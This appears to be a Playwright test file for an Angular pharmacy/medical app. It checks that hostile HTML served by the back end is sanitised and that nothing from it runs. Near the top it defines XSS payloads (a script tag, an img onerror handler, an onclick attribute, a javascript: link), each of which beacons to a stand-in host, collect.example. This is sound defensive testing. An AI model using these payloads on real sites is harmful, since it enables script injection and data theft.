import { readFileSync } from 'node:fs';
import path from 'node:path';
import { BrowserContext, Locator, Page } from '@playwright/test';
import { recordDialogs } from '../support/browser';
import { fixtureUsers } from '../support/fixture-users';
import { Stack } from '../support/stack';
import { describe, expect, it } from '../support/test';

const maker = fixtureUsers.makerApproved.id;
const agent = fixtureUsers.agentApproved.id;
const ARTICLE_ID = '9c9d9644-9fb8-50cb-9a10-13cc10a22842';
const MESSAGE_ID = '16750518-6396-5ace-b830-eda415255d72';

/**
 * What a hostile or hijacked back end could put in a text it sends as HTML. Every way in
 * marks the window and calls home, so a run shows in the page and on the network.
 */
const call = (way: string) =>
  `window.__ran = '${way}'; new Image().src = 'https://collect.example/${way}'; alert('${way}')`;
const HOSTILE = [
  '<p>可见正文</p>',
  `<script>${call('script')}</script>`,
  // "x" does not load as a picture, so a handler left on it would run.
  `<img src="x" onerror="${call('onerror')}">`,
  `<p onclick="${call('onclick')}">点这一段</p>`,
  `<a href="javascript:${call('link')}">点这个链接</a>`,
].join('');

/**
 * The start page's script policy. Angular's sanitiser parses the HTML in an inert document
 * before it drops the handlers, and newer Chromium reports the policy's refusal of the
 * inline handlers even there: that report, and only that, is the expected outcome here.
 */
function expectedRefusal(): RegExp {
  const dist = process.env['E2E_DIST'] ?? path.resolve('dist/qinghe/browser');
  const html = readFileSync(path.join(dist, 'index.html'), 'utf8');
  const policy = /http-equiv="Content-Security-Policy"\s+content="([^"]+)"/.exec(html)?.[1] ?? '';
  const scriptSrc = policy
    .split(';')
    .map((part) => part.trim())
    .find((part) => part.startsWith('script-src '));
  expect(scriptSrc, 'the start page has a script policy').toBeTruthy();
  const escaped = String(scriptSrc).replace(/[.*+?^${}()|[\]\\]/g, '\\$&');
  return new RegExp(
    `^Executing inline event handler violates the following Content Security Policy directive '${escaped}'\\. .*The action has been blocked\\.$`,
  );
}

interface Block {
  name: string;
  /** Where the app reads the text from, fed with the hostile HTML. */
  feed(stack: Stack, html: string): Promise<unknown>;
  path: string;
  /** Brings the block on screen and gives it. */
  show(page: Page): Promise<Locator>;
}

const BLOCKS: Block[] = [
  {
    name: 'the contact page',
    feed: (stack, html) =>
      stack.control.fault({
        method: 'GET',
        path: 'system/contact-us',
        rawBody: JSON.stringify({ statusCode: 200, data: html, errors: '' }),
      }),
    path: '/my-system',
    show: async (page) => page.locator('app-my-system .contact'),
  },
  {
    name: 'a news article',
    feed: (stack, html) => stack.control.patch('news', ARTICLE_ID, { article: html }),
    path: `/consult-detail?id=${ARTICLE_ID}`,
    show: async (page) => page.locator('app-consult-detail .article'),
  },
  {
    name: 'a message',
    feed: (stack, html) => stack.control.patch('messages', MESSAGE_ID, { content: html }),
    path: `/my-news-detail?id=${MESSAGE_ID}`,
    show: async (page) => page.locator('app-my-news-detail .content'),
  },
  {
    name: "a catalogue's text section",
    feed: (stack, html) =>
      stack.control.fault({
        method: 'POST',
        path: 'med-insurance',
        rawBody: JSON.stringify({ statusCode: 200, data: { interpretation: html }, errors: '' }),
      }),
    path: '/medical-directory?type=medical',
    async show(page) {
      await page
        .locator('app-medical-directory .section-row', { hasText: '目录解读' })
        .first()
        .click();
      await expect(page).toHaveURL(/\/basic-detail\?/);
      return page.locator('app-basic-detail .section-text');
    },
  },
];

/**
 * Watches the page from its first script on for what hostile HTML could set off: a run
 * (the payload's mark, a dialog, a new window), a request off the app's origin, a page
 * error or a console error other than the expected refusal. `expectNothing()` checks.
 */
function watch(page: Page, appOrigin: string, refusal: RegExp) {
  const dialogs = recordDialogs(page);
  const outside: string[] = [];
  const problems: string[] = [];
  page.on('request', (request) => {
    const url = new URL(request.url());
    if (/^https?:$/.test(url.protocol) && url.origin !== appOrigin) {
      outside.push(request.url());
    }
  });
  page.on('pageerror', (error) => problems.push(`page error: ${error.message}`));
  page.on('console', (message) => {
    if (message.type() === 'error' && !refusal.test(message.text())) {
      problems.push(`console error: ${message.text()}`);
    }
  });
  return {
    async expectNothing(context: BrowserContext) {
      expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
      expect(context.pages()).toHaveLength(1);
      expect(dialogs).toEqual([]);
      expect(outside).toEqual([]);
      expect(problems).toEqual([]);
    },
  };
}

/** Names of the attributes in `root` that are handlers or script addresses. */
function scriptAttributes(root: Locator): Promise<string[]> {
  return root.evaluate((root) =>
    [root, ...root.querySelectorAll('*')].flatMap((element) =>
      Array.from(element.attributes)
        .filter(
          (attribute) =>
            attribute.name.startsWith('on') || /^\s*javascript:/i.test(attribute.value),
        )
        .map((attribute) => `${element.localName} ${attribute.name}`),
    ),
  );
}

describe('hostile HTML from the back end', () => {
  const refusal = expectedRefusal();

  for (const block of BLOCKS) {
    it(`${block.name} shows the text and runs nothing of it`, async ({ phones, stack }) => {
      await block.feed(stack, HOSTILE);
      let watcher!: ReturnType<typeof watch>;
      const { context, page } = await phones.open(block.path, {
        userId: maker,
        before: async (page) => {
          watcher = watch(page, new URL(stack.baseUrl).origin, refusal);
        },
      });
      const html = await block.show(page);

      await expect(html.locator('p')).toHaveText(['可见正文', '点这一段']);
      await expect(html.locator('a')).toHaveText('点这个链接');
      await expect(html.locator('script')).toHaveCount(0);
      await expect.poll(() => scriptAttributes(html)).toEqual([]);

      // The picture has failed by now (a handler on it would have run); then the taps, and
      // a second for whatever a tap would have set off.
      await expect
        .poll(() => html.locator('img').evaluate((img: HTMLImageElement) => img.complete))
        .toBe(true);
      const shownAt = page.url();
      await page.clock.install();
      await html.getByText('点这一段').click();
      await html.getByText('点这个链接').click();
      await page.clock.runFor(1000);
      await expect(page).toHaveURL(shownAt);
      await watcher.expectNothing(context);
    });
  }

  it('a tag name that holds markup is drawn as text, in the picker and as the chosen label', async ({
    phones,
    stack,
  }) => {
    const name = `<img src="x" onerror="${call('tag')}">零售药店`;
    await stack.control.fault({
      method: 'GET',
      path: 'tag/tags',
      rawBody: JSON.stringify({
        statusCode: 200,
        data: [
          {
            tagName: '销售终端',
            tagItem: [{ id: '8d3c6f0e-0000-4000-8000-000000000001', itemName: name, subItem: [] }],
          },
        ],
        errors: '',
      }),
    });
    let watcher!: ReturnType<typeof watch>;
    const { context, page } = await phones.open(
      '/medicine-tenders?code=ChinesePatentMedicine&descprtion=中成药',
      {
        userId: agent,
        before: async (page) => {
          watcher = watch(page, new URL(stack.baseUrl).origin, refusal);
        },
      },
    );
    const picker = page.locator('app-medicine-tenders nz-tree-select');
    await picker.click();
    const node = page.locator('nz-tree-node-title', { hasText: '零售药店' });
    await expect(node).toHaveText(name);
    await expect(node.locator('img')).toHaveCount(0);
    await node.click();
    await expect(picker.locator('.ant-select-selection-item')).toHaveText(name);
    await expect(picker.locator('img')).toHaveCount(0);
    await page.clock.install();
    await page.clock.runFor(1000);
    await watcher.expectNothing(context);
  });
});
